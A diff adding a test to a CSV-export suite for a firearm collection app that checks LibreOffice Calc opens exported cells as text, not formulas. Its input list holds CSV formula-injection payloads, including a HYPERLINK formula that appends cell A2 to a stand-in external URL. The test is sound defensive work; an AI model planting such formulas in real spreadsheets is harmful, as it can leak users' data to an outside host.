@@ -111,4 +111,21 @@ describe.skipIf(!soffice)('with LibreOffice Calc', () => {
     expect(parseCsv(again)).toEqual(parseCsv(exported));
     expect(parseCsv(again)[1].slice(0, 2)).toEqual(['Smith, Wesson & Co', 'the "good" one']);
   });
+
+  it('runs none of the collection’s cells as formulas when Calc opens the CSV as it is', () => {
+    const hostile = ['=1+1', '=HYPERLINK("http://x.example/?"&A2,"go")', '+1+2', '-2+3', '@SUM(1;2)'];
+    const base: FirearmRow = firearmRow({ created_at: '', updated_at: '' });
+    const file = path.join(dir, 'hostile-collection.csv');
+    fs.writeFileSync(file, collectionCsv(hostile.map((notes) => ({ ...base, notes }))));
+    // Calc's own defaults for a CSV, which evaluate formulas
+    const doc = convert(file, 'fods');
+    expect(doc).not.toContain('table:formula=');
+    const texts = [...doc.matchAll(/<text:p>([^<]*)<\/text:p>/g)].map((m) =>
+      m[1]
+        .replace(/&apos;/g, "'")
+        .replace(/&quot;/g, '"')
+        .replace(/&amp;/g, '&'),
+    );
+    for (const h of hostile) expect(texts).toContain(`'${h}`);
+  });
 });
